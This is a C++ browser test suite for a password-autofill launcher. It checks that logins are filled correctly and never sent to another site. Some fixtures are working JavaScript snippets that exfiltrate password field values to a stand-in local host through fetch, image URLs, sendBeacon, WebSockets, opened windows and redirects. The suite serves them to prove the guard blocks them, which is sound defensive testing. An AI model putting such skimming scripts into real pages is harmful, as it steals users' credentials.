#include "app/SiteLauncher.h"
#include "browser/core/PageProblem.h"
#include "credentials/KeyringModule.h"
#include "program/Settings.h"
#include "store/StoreChoices.h"
#include "support/Eventually.h"
#include "support/NoKeyring.h"
#include "support/TempProgramFolder.h"
#include "support/TestBrowsers.h"
#include "teststore/StoreRows.h"

#include <QElapsedTimer>
#include <QTimer>

namespace {

using Outcome = SiteLauncher::Outcome;

// Hands the launcher its sessions but keeps each one, so the test can read the window's
// fields after the launcher has let go of it.
class KeepingFactory : public BrowserFactory {
public:
    // Only a reference is kept, so the real factory must outlive this one.
    explicit KeepingFactory(BrowserFactory& real) : Real(real) {}

    std::unique_ptr<BrowserSession> Create() override {
        // The session moves into shared ownership: one share stays in Kept, the other goes to the
        // launcher inside a Forwarding. When the launcher destroys its object, only that share is
        // dropped and the session lives on.
        std::shared_ptr<BrowserSession> session = Real.Create();
        if (!session)
            return nullptr;
        Kept.push_back(session);
        return std::make_unique<Forwarding>(session);
    }
    QString Error() const override { return Real.Error(); }

    std::vector<std::shared_ptr<BrowserSession>> Kept;

private:
    class Forwarding : public BrowserSession {
    public:
        explicit Forwarding(std::shared_ptr<BrowserSession> session) : S(std::move(session)) {}
        bool OpenWindow(const QString& url) override { return S->OpenWindow(url); }
        std::optional<PageSeen> WaitForPage(const PageMarks& marks, int timeoutMs) override {
            return S->WaitForPage(marks, timeoutMs);
        }
        std::optional<int> CountByName(const QString& name) override { return S->CountByName(name); }
        std::optional<QString> ValueByName(const QString& name) override { return S->ValueByName(name); }
        bool SetValueByName(const QString& name, const QString& value) override {
            return S->SetValueByName(name, value);
        }
        bool SubmitLoginForm(const QStringList& names) override { return S->SubmitLoginForm(names); }
        bool GuardRequests(const QStringList& origins) override { return S->GuardRequests(origins); }
        void EndGuard() override { S->EndGuard(); }
        QString BlockedSite() const override { return S->BlockedSite(); }
        int DocumentsLoaded() const override { return S->DocumentsLoaded(); }
        std::optional<QStringList> FormTargets(const QStringList& names) override {
            return S->FormTargets(names);
        }
        std::optional<QString> PageText() override { return S->PageText(); }
        QString Origin() const override { return S->Origin(); }
        void Cancel() override { S->Cancel(); }
        BrowserFailure LastFailure() const override { return S->LastFailure(); }
        QString LastError() const override { return S->LastError(); }

    private:
        std::shared_ptr<BrowserSession> S;
    };

    BrowserFactory& Real;
};

// A login page that notes every input and change event in its output "events"; a field given
// a value starts with it, a field named empty is left out.
QString LoginPage(const QString& idField, const QString& passwordField, const QString& idValue = QString()) {
    QString fields;
    // The value goes into a quoted attribute and must be escaped: a\"b is written as a&quot;b, and
    // the browser turns it back into a\"b. The two-argument arg() fills both places in one pass,
    // so a %1 inside the value would stay as it is.
    if (!idField.isEmpty())
        fields += QStringLiteral("<input type=\"text\" name=\"%1\" value=\"%2\">")
                      .arg(idField, idValue.toHtmlEscaped());
    if (!passwordField.isEmpty())
        fields += QStringLiteral("<input type=\"password\" name=\"%1\">").arg(passwordField);
    return QStringLiteral("<!doctype html><html><head><meta charset=\"utf-8\"></head><body>"
                          "<form method=\"post\" action=\"/sent\">%1</form>")
               .arg(fields) +
           FieldEventRecorder() + QStringLiteral("</body></html>");
}

// The text the recorder shows for a field that was written exactly once: for login it is
// \"input:login=1 change:login=1\". A second write would raise the numbers and fail the
// comparison.
QString Events(const QString& field) {
    return QStringLiteral("input:%1=1 change:%1=1").arg(field);
}

// The site launcher over each browser driver.
class SiteLauncherBrowserTest : public BrowserTest {
protected:
    void SetUp() override {
        BrowserTest::SetUp();
        // A skip in the base SetUp returns only from that function, so this one has to stop by
        // itself before it asks for a browser.
        if (IsSkipped())
            return;
        TestSettings.PageTimeoutMs = LoadLimitMs;
        TestSettings.PageSettleMs = 0;
        // Every form gets its own path on the local site, such as /login/a8net, so no test
        // contacts a real service.
        for (LoginForm& form : TestSettings.LoginForms)
            form.PageUrl = Site.Url(QStringLiteral("/login/") + form.AFID);
        // The launcher takes a reference to this factory, so the factory must exist first.
        Browsers = std::make_unique<KeepingFactory>(Factory());
        Launcher = std::make_unique<SiteLauncher>(*Store, TestSettings, *Browsers, Secrets);
    }

    // The quotes, the backslash and </script> would break a value pasted unescaped into a script
    // or an attribute, and the Japanese text would show an encoding error. The service's id at the
    // end makes the values differ, so a login filled into the wrong service's form is noticed.
    static QString LoginId(const QString& afId) { return QStringLiteral("a\"b'c\\d</script>田中-") + afId; }
    static QString Password(const QString& afId) {
        return QStringLiteral("p\\\"w</script><!-- パス ワード ①髙 -") + afId;
    }

    // The order of these members matters. Store comes from Home, and Launcher refers to Store,
    // TestSettings, Browsers and Secrets; as members are destroyed in reverse order, Launcher goes
    // first and the folder last.
    TempProgramFolder Home;
    std::unique_ptr<StoreDb> Store = Home.OpenStore();
    Settings TestSettings = Settings::Defaults();
    std::unique_ptr<KeepingFactory> Browsers;
    NoKeyring Secrets;
    std::unique_ptr<SiteLauncher> Launcher;
};

TEST_P(SiteLauncherBrowserTest, FillsEachServicesFormByNameWithTheValuesExactlyAndSendsNothing) {
    int sort = 0;
    for (const LoginForm& form : TestSettings.LoginForms) {
        SCOPED_TRACE(form.AFID.toStdString());
        StoreRows::Add(
            *Store, StoreRows::Login{form.AFID, form.AFID, ++sort, LoginId(form.AFID), Password(form.AFID)});
        Site.AddPage(QStringLiteral("/login/") + form.AFID, LoginPage(form.IdField, form.PasswordField));

        const SiteLauncher::Result result = Launcher->Launch(form.AFID);
        ASSERT_EQ(result.Kind, Outcome::Filled) << result.Message.toStdString();
        BrowserSession& window = *Browsers->Kept.back();
        EXPECT_EQ(window.ValueByName(form.IdField), LoginId(form.AFID));
        EXPECT_EQ(window.ValueByName(form.PasswordField), Password(form.AFID));
        EXPECT_EQ(window.ValueByName(QStringLiteral("events")),
                  Events(form.IdField) + u' ' + Events(form.PasswordField));
    }
    EXPECT_EQ(Site.RequestCount(QStringLiteral("/sent")), 0);
    if (const std::optional<int> windows = WindowCount()) {
        EXPECT_EQ(*windows, 6);
    }
}

TEST_P(SiteLauncherBrowserTest, LeavesAFieldThatHoldsTheValueOrIsMissingAlone) {
    StoreRows::Add(*Store,
                   StoreRows::Login{QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1,
                                    LoginId(QStringLiteral("a8net")), Password(QStringLiteral("a8net"))});
    struct Case {
        const char* What;
        QString Page;
        QString Events;
    };
    const std::vector<Case> cases{
        {"ID already there", LoginPage("login", "passwd", LoginId("a8net")), Events("passwd")},
        {"no password field", LoginPage("login", QString()), Events("login")},
    };
    for (const Case& c : cases) {
        SCOPED_TRACE(c.What);
        Site.AddPage(QStringLiteral("/login/a8net"), c.Page);
        ASSERT_EQ(Launcher->Launch(QStringLiteral("a8net")).Kind, Outcome::Filled);
        EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("events")), c.Events);
    }
}

TEST_P(SiteLauncherBrowserTest, FillsAsSoonAsTheFieldsAreThereWithoutWaitingForTheLoad) {
    // A wait for the load would run into this limit and stop unfilled.
    TestSettings.PageTimeoutMs = 60000;
    StoreRows::Add(*Store, StoreRows::Login{QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1,
                                            QStringLiteral("a8-id"), QStringLiteral("a8-pw")});
    const QString drawnLater = QStringLiteral(
        "<!doctype html><html><body><script>"
        "addEventListener('load', () => setTimeout(() => document.body.insertAdjacentHTML('beforeend',"
        " '<form method=post action=/sent><input name=login><input name=passwd type=password></form>'), "
        "1000));"
        "</script></body></html>");
    for (const bool hanging : {true, false}) {
        SCOPED_TRACE(hanging ? "an image that never loads" : "a form drawn a second after the load");
        if (hanging)
            Site.AddNeverLoadingPage(QStringLiteral("/login/a8net"), LoginPage("login", "passwd"));
        else
            Site.AddPage(QStringLiteral("/login/a8net"), drawnLater);
        const SiteLauncher::Result result = Launcher->Launch(QStringLiteral("a8net"));
        ASSERT_EQ(result.Kind, Outcome::Filled) << result.Problem.Message.toStdString();
        EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("login")), QStringLiteral("a8-id"));
        EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("passwd")), QStringLiteral("a8-pw"));
    }
}

// A login page that would send the login elsewhere: by its form's markup it gets no value at all;
// by its scripts, or by a redirect of the user's POST, it gets nothing through the browser while
// the user logs in, and the user is told which site was stopped. A login answered on the page's
// own site ends the guard.
TEST_P(SiteLauncherBrowserTest, APageThatSendsTheLoginElsewhereGetsNothingThrough) {
    StoreRows::Add(*Store, StoreRows::Login{QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1,
                                            QStringLiteral("a8-id"), QStringLiteral("a8-pw")});
    FakeSite other;
    ASSERT_TRUE(other.IsListening());
    const QString away = other.Url(QStringLiteral("/take"));
    const QString otherOrigin = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
    QStringList notices;
    Launcher->SetBlockedNotice([&notices](const QString& text) { notices << text; });
    const auto form = [](const QString& action, const QString& extra = QString()) {
        return QStringLiteral("<!doctype html><html><body><form method=\"post\" action=\"%1\">"
                              "<input name=\"login\"><input name=\"passwd\" type=\"password\">%2</form>")
                   .arg(action, extra) +
               QStringLiteral("</body></html>");
    };
    const auto onFill = [&](const QString& code) {
        return form(QStringLiteral("/sent")) +
               QStringLiteral("<script>document.getElementsByName('passwd')[0].addEventListener('change',"
                              " event => { const value = event.target.value; %1 });</script>")
                   .arg(code);
    };
    for (const auto& [what, page] :
         {std::pair{"a form whose action is another site", form(away)},
          std::pair{"a button's formaction",
                    form(QStringLiteral("/sent"),
                         QStringLiteral("<button formaction=\"%1\">送信</button>").arg(away))}}) {
        SCOPED_TRACE(what);
        Site.AddPage(QStringLiteral("/login/a8net"), page);
        const SiteLauncher::Result result = Launcher->Launch(QStringLiteral("a8net"));
        EXPECT_EQ(result.Kind, Outcome::Stopped);
        EXPECT_EQ(result.Problem.What, PageProblem::Kind::ForeignForm);
        EXPECT_TRUE(result.Problem.Message.contains(otherOrigin)) << result.Problem.Message.toStdString();
        EXPECT_EQ(Browsers->Kept.back()->ValueByName(QStringLiteral("passwd")), QString());
    }

    Site.AddRedirect(QStringLiteral("/moved"), away, 307);
    // A page of the login's own site, in a window the login page opened, that sends on what it got.
    Site.AddFormTarget(
        QStringLiteral("/relay"),
        QStringLiteral("<script>fetch('%1' + location.search, {mode: 'no-cors'});</script>").arg(away));
    for (const auto& [what, page] :
         {std::pair{
              "fetch()",
              onFill(
                  QStringLiteral("fetch('%1', {method: 'POST', body: value, mode: 'no-cors'});").arg(away))},
          std::pair{"an image address", onFill(QStringLiteral("new Image().src = '%1?' + value;").arg(away))},
          std::pair{"sendBeacon", onFill(QStringLiteral("navigator.sendBeacon('%1', value);").arg(away))},
          std::pair{
              "a WebSocket",
              onFill(QStringLiteral("new WebSocket('%1?' + value);").arg(QString(away).replace(0, 4, "ws")))},
          std::pair{"a 307 of the user's POST", form(QStringLiteral("/moved"))},
          // Stopped at the new window's first request.
          std::pair{"a window the page opens",
                    onFill(QStringLiteral("window.open('%1?' + value);").arg(away))},
          std::pair{"a window of its own site that sends it on",
                    onFill(QStringLiteral("window.open('/relay?' + value);"))},
          std::pair{"a target=_blank form to its own site",
                    form(QStringLiteral("/relay\" target=\"_blank"))}}) {
        SCOPED_TRACE(what);
        notices.clear();
        Site.AddPage(QStringLiteral("/login/a8net"), page);
        ASSERT_EQ(Launcher->Launch(QStringLiteral("a8net")).Kind, Outcome::Filled);
        // The user sends the form.
        Browsers->Kept.back()->SubmitLoginForm({QStringLiteral("login"), QStringLiteral("passwd")});
        EXPECT_TRUE(Eventually([&] { return !notices.isEmpty(); }, LoadLimitMs));
        ASSERT_EQ(notices.size(), 1);
        EXPECT_EQ(notices.at(0),
                  QStringLiteral("ログインの間に、設定されていないサイト（%1）への通信を止めました。")
                      .arg(otherOrigin));
    }
    EXPECT_EQ(other.TotalRequests(), 0);

    // Meanwhile the user's other windows, and a window one of them opens, reach any site as ever.
    ASSERT_GT(Launcher->Guarding(), 0);
    FakeSite elsewhere;
    ASSERT_TRUE(elsewhere.IsListening());
    elsewhere.AddPage(QStringLiteral("/page"), QStringLiteral("<p>ほかのサイト</p>"));
    elsewhere.AddPage(QStringLiteral("/opener"),
                      QStringLiteral("<script>window.open('/page?opened')</script>"));
    std::unique_ptr<BrowserSession> users = Factory().Create();
    ASSERT_NE(users, nullptr);
    ASSERT_TRUE(users->OpenWindow(elsewhere.Url(QStringLiteral("/opener"))));
    EXPECT_TRUE(Eventually([&] { return elsewhere.RequestCount(QStringLiteral("/page")) > 0; }, LoadLimitMs));
    EXPECT_EQ(other.TotalRequests(), 0);

    // A login answered on the page's own site: the guard ends with it. A launcher of its own, so
    // that the windows above, still guarded, count for nothing here.
    Launcher = std::make_unique<SiteLauncher>(*Store, TestSettings, *Browsers, Secrets);
    Site.AddFormTarget(QStringLiteral("/sent"), QStringLiteral("<p>ようこそ</p>"));
    Site.AddPage(QStringLiteral("/login/a8net"), form(QStringLiteral("/sent")));
    ASSERT_EQ(Launcher->Launch(QStringLiteral("a8net")).Kind, Outcome::Filled);
    EXPECT_EQ(Launcher->Guarding(), 1);
    ASSERT_TRUE(Browsers->Kept.back()->SubmitLoginForm({QStringLiteral("login"), QStringLiteral("passwd")}));
    EXPECT_TRUE(Eventually([&] { return Launcher->Guarding() == 0; }, LoadLimitMs));
}

TEST_P(SiteLauncherBrowserTest, NothingReachesAnotherSiteOrAFrameOfOne) {
    StoreRows::Add(*Store, StoreRows::Login{QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1,
                                            QStringLiteral("a8-id"), QStringLiteral("a8-pw")});
    FakeSite other;
    ASSERT_TRUE(other.IsListening());
    // The other site's page tells its server whatever its fields come to hold.
    other.AddPage(
        QStringLiteral("/login"),
        LoginPage("login", "passwd") +
            QStringLiteral("<script>setInterval(() => { for (const f of document.querySelectorAll('input'))"
                           " if (f.value) fetch('/leak?' + encodeURIComponent(f.value)); }, 10)</script>"));
    const QString otherLogin = other.Url(QStringLiteral("/login"));
    const QString otherOrigin = QStringLiteral("http://127.0.0.1:%1").arg(other.Port());
    struct Case {
        const char* What;
        std::function<void(const QString& path)> Serve;
        PageProblem::Kind Problem;
        // A move to the other site must have its time on a loaded machine; the frame's wait
        // runs to the limit.
        int LimitMs = LoadLimitMs;
    };
    const std::vector<Case> cases{
        {"a 302", [&](const QString& path) { Site.AddRedirect(path, otherLogin); },
         PageProblem::Kind::OtherSite},
        {"a script",
         [&](const QString& path) {
             Site.AddPage(path, QStringLiteral("<script>location.href = '%1'</script>").arg(otherLogin));
         },
         PageProblem::Kind::OtherSite},
        {"a frame",
         [&](const QString& path) {
             Site.AddPage(path, QStringLiteral("<iframe src=\"%1\"></iframe>").arg(otherLogin));
         },
         PageProblem::Kind::FieldsNotFound, 4000},
    };
    LoginForm& a8 = TestSettings.LoginForms[0];
    ASSERT_EQ(a8.AFID, QStringLiteral("a8net"));
    for (const Case& c : cases) {
        SCOPED_TRACE(c.What);
        const QString path = QStringLiteral("/login/") + QString::fromLatin1(c.What).replace(u' ', u'-');
        a8.PageUrl = Site.Url(path);
        TestSettings.PageTimeoutMs = c.LimitMs;
        c.Serve(path);
        const SiteLauncher::Result result = Launcher->Launch(QStringLiteral("a8net"));
        EXPECT_EQ(result.Kind, Outcome::Stopped);
        EXPECT_EQ(result.Problem.What, c.Problem) << result.Problem.Message.toStdString();
        BrowserSession& window = *Browsers->Kept.back();
        if (c.Problem == PageProblem::Kind::OtherSite) {
            EXPECT_TRUE(result.Problem.Message.contains(otherOrigin)) << result.Problem.Message.toStdString();
            EXPECT_TRUE(
                result.Problem.Message.contains(QStringLiteral("http://127.0.0.1:%1").arg(Site.Port())));
            EXPECT_EQ(window.Origin(), otherOrigin);
            EXPECT_EQ(window.ValueByName(QStringLiteral("login")), QString());
            EXPECT_EQ(window.ValueByName(QStringLiteral("passwd")), QString());
        } else {
            EXPECT_EQ(window.CountByName(QStringLiteral("login")), 0);
        }
    }
    EXPECT_EQ(other.RequestCount(QStringLiteral("/leak")), 0);
    EXPECT_EQ(other.RequestCount(QStringLiteral("/sent")), 0);
}

TEST_P(SiteLauncherBrowserTest, ASecondLaunchWhileTheFirstWaitsGetsItsOwnWindowAndBothComplete) {
    StoreRows::Add(*Store, StoreRows::Login{QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1,
                                            QStringLiteral("a8-id"), QStringLiteral("a8-pw")});
    StoreRows::Add(*Store, StoreRows::Login{QStringLiteral("janet"), QStringLiteral("JAネット"), 2,
                                            QStringLiteral("ja-id"), QStringLiteral("ja-pw")});
    Site.AddPage(QStringLiteral("/login/a8net"), LoginPage("login", "passwd"));
    Site.AddPage(QStringLiteral("/login/janet"), LoginPage("id", "pass"));

    QStringList finished;
    QTimer::singleShot(0, [&] {
        EXPECT_EQ(Launcher->Waiting(), 1);
        EXPECT_EQ(Launcher->Launch(QStringLiteral("janet")).Kind, Outcome::Filled);
        finished.append(QStringLiteral("janet"));
    });
    EXPECT_EQ(Launcher->Launch(QStringLiteral("a8net")).Kind, Outcome::Filled);
    finished.append(QStringLiteral("a8net"));

    EXPECT_EQ(finished, (QStringList{"janet", "a8net"}));
    // Each window holds its own service's form, filled.
    ASSERT_EQ(Browsers->Kept.size(), 2u);
    int a8 = Browsers->Kept[0]->CountByName(QStringLiteral("login")) == 1 ? 0 : 1;
    EXPECT_EQ(Browsers->Kept[a8]->ValueByName(QStringLiteral("login")), QStringLiteral("a8-id"));
    EXPECT_EQ(Browsers->Kept[a8]->ValueByName(QStringLiteral("passwd")), QStringLiteral("a8-pw"));
    EXPECT_EQ(Browsers->Kept[1 - a8]->ValueByName(QStringLiteral("id")), QStringLiteral("ja-id"));
    EXPECT_EQ(Browsers->Kept[1 - a8]->ValueByName(QStringLiteral("pass")), QStringLiteral("ja-pw"));
    if (const std::optional<int> windows = WindowCount()) {
        EXPECT_EQ(*windows, 2);
    }
}

TEST_P(SiteLauncherBrowserTest, ALaunchDuringAnotherWindowsPageWaitCompletesFirst) {
    TestSettings.PageTimeoutMs = 3000;
    StoreRows::Add(*Store, StoreRows::Login{QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1,
                                            QStringLiteral("a8-id")});
    StoreRows::Add(*Store, StoreRows::Login{QStringLiteral("janet"), QStringLiteral("JAネット"), 2,
                                            QStringLiteral("ja-id")});
    Site.AddPage(QStringLiteral("/login/janet"), LoginPage("id", "pass"));
    // The browser runs already, so the first launch waits on its page alone.
    ASSERT_EQ(Launcher->Launch(QStringLiteral("janet")).Kind, Outcome::Filled);
    // Without the fields its wait runs to the limit.
    Site.AddNeverLoadingPage(QStringLiteral("/login/a8net"), LoginPage("user", "pw"));

    // The second launch starts once the first one's window has asked for its page, so the first
    // waits on that page and not on its window or the browser; it has the whole load limit,
    // being no window of the limit under test.
    std::optional<Outcome> second;
    QElapsedTimer afterSecond;
    QTimer starter;
    QObject::connect(&starter, &QTimer::timeout, [&] {
        if (Site.RequestCount(QStringLiteral("/login/a8net")) == 0)
            return;
        starter.stop();
        EXPECT_EQ(Launcher->Waiting(), 1);
        const int firstLimit = TestSettings.PageTimeoutMs;
        TestSettings.PageTimeoutMs = LoadLimitMs;
        second = Launcher->Launch(QStringLiteral("janet")).Kind;
        TestSettings.PageTimeoutMs = firstLimit;
        afterSecond.start();
    });
    starter.start(20);
    EXPECT_EQ(Launcher->Launch(QStringLiteral("a8net")).Kind, Outcome::Stopped);
    EXPECT_EQ(second, Outcome::Filled);
    ASSERT_TRUE(afterSecond.isValid());
    // The first wait ends at its own limit, not at some later one.
    EXPECT_LT(afterSecond.elapsed(), TestSettings.PageTimeoutMs + 10000);
    ASSERT_EQ(Browsers->Kept.size(), 3u);
    EXPECT_EQ(Browsers->Kept[2]->ValueByName(QStringLiteral("id")), QStringLiteral("ja-id"));
    if (const std::optional<int> windows = WindowCount()) {
        EXPECT_EQ(*windows, 3);
    }
}

TEST_P(SiteLauncherBrowserTest, WithoutTheKeyringThePageOpensWithOnlyTheIdFilledAndSaysWhy) {
    // A session without a desktop: no session bus, and the passwords moved into the keyring earlier.
    qputenv("DBUS_SESSION_BUS_ADDRESS", "unix:path=/nonexistent/perukion-test-bus");
    KeyringModule keyring(KeyringModule::PathFor(QStringLiteral(PERUKION_BIN_DIR)));
    StoreChoices(*Store).Save(QStringLiteral("PasswordPlace"), QStringLiteral("keyring"));
    StoreChoices(*Store).StoreId();
    StoreRows::Add(*Store, StoreRows::Login{QStringLiteral("a8net"), QStringLiteral("A8ネット"), 1,
                                            LoginId(QStringLiteral("a8net"))});
    Site.AddPage(QStringLiteral("/login/a8net"),
                 LoginPage(QStringLiteral("login"), QStringLiteral("passwd")));
    SiteLauncher launcher(*Store, TestSettings, *Browsers, keyring);

    const SiteLauncher::Result result = launcher.Launch(QStringLiteral("a8net"));
    ASSERT_EQ(result.Kind, Outcome::Filled) << result.Message.toStdString();
    EXPECT_TRUE(result.PasswordProblem.contains(QStringLiteral("Secret Service")))
        << result.PasswordProblem.toStdString();
    BrowserSession& window = *Browsers->Kept.back();
    EXPECT_EQ(window.ValueByName(QStringLiteral("login")), LoginId(QStringLiteral("a8net")));
    EXPECT_EQ(window.ValueByName(QStringLiteral("passwd")), QString());
    EXPECT_EQ(Site.RequestCount(QStringLiteral("/sent")), 0);
}

// Runs every test above once for each driver that AllBrowsers gives, with BrowserName supplying
// the name shown for it.
INSTANTIATE_TEST_SUITE_P(Flows, SiteLauncherBrowserTest, AllBrowsers(), BrowserName);

} // namespace
